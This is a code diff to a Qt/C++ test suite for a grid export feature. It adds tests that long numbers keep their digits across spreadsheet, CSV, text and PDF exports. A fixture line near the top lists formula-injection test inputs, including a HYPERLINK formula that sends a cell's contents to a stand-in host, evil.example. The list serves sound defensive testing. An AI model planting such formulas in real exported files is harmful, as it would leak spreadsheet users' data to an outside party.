@@ -141,6 +141,8 @@ const QString UnsafeSql = QStringLiteral(
 const int UnsafeRows = 9;
 const QStringList UnsafeTexts = {"=1+1", "=HYPERLINK(\"http://evil.example/?d=\"&A1;\"x\")", "+1", "-1+2", "@SUM(1)",
                                  "\t=1", "\r=1", "000123", QStringLiteral(u"a\uFFFDb\uFFFDc")};
+const QStringList LongNumbers = {"9007199254740993", "9007199254740994", "9007199254740995", "9007199254740996",
+                                 "9007199254740997", "9007199254740998", "29243348510000000001"};
 
 QVector<GridColumnDef> unsafeColumns()
 {
@@ -215,6 +217,8 @@ private slots:
     void xlsOpensInLibreOffice();
     void formulaTextStaysText_data();
     void formulaTextStaysText();
+    void longNumbersKeepDigits_data();
+    void longNumbersKeepDigits();
     void sheetsOnePerGrid_data();
     void sheetsOnePerGrid();
     void largeXlsSplitsAndReadsBack();
@@ -531,6 +535,56 @@ void TestGridExport::formulaTextStaysText()
         if (QTest::currentTestFailed())
             return;
     }
+    const QJsonObject sheet = unsafeOpened(suffix);
+    QVERIFY(!sheet.isEmpty());
+    check(sheet, opened);
+}
+
+void TestGridExport::longNumbersKeepDigits_data()
+{
+    addUnsafeFormats();
+}
+
+void TestGridExport::longNumbersKeepDigits()
+{
+    QFETCH(QString, suffix);
+    QFETCH(QString, direct);
+    QFETCH(QString, opened);
+    const QString path = unsafeFile(suffix);
+    QVERIFY(!path.isEmpty());
+    const QString decimal = QStringLiteral("123456789012345678.91");
+    if (suffix == QLatin1String("pdf")) {
+        const QString text = squeezed(pdfText(path));
+        for (const QString &n : LongNumbers + QStringList{decimal})
+            QVERIFY2(text.contains(n), qPrintable(n));
+        return;
+    }
+    auto check = [&](const QJsonObject &sheet, const QString &reader) {
+        const QJsonArray rows = sheet["rows"].toArray();
+        QCOMPARE(rows.size(), 1 + UnsafeRows);
+        for (int r = 0; r < LongNumbers.size(); ++r) { // every digit, as text
+            const QVariant cell = rows[1 + r].toArray()[2].toVariant();
+            QVERIFY2(sameCell(cell, LongNumbers[r]),
+                     qPrintable(QStringLiteral("%1 row %2: %3").arg(reader).arg(r).arg(cell.toString())));
+        }
+        QVERIFY2(sameCell(rows[1].toArray()[3].toVariant(), decimal), qPrintable(reader));
+        // A whole number a double holds stays a number where the format has numbers.
+        const bool text = reader == QLatin1String("txt") || reader == QLatin1String("csvraw")
+                          || reader == QLatin1String("calc-txt") || reader == QLatin1String("writer-rtf");
+        QVERIFY2(sameCell(rows[8].toArray()[2].toVariant(), text ? QVariant("123456789012") : QVariant(123456789012.0)),
+                 qPrintable(reader));
+    };
+    if (!direct.isEmpty()) {
+        const QJsonArray sheets = ExportReaders::read(direct, path);
+        QCOMPARE(sheets.size(), 1);
+        check(sheets[0].toObject(), direct);
+        if (QTest::currentTestFailed())
+            return;
+        if (direct == QLatin1String("xls") || direct == QLatin1String("xlsx")) // not General: 1.23457E+11
+            QCOMPARE(sheets[0].toObject()["formats"].toArray()[8].toArray()[2].toString(), QString("0"));
+    }
+    if (opened == QLatin1String("calc-csv"))
+        return; // a spreadsheet reads a long string of digits in CSV as a number: README says to import as text
     const QJsonObject sheet = unsafeOpened(suffix);
     QVERIFY(!sheet.isEmpty());
     check(sheet, opened);
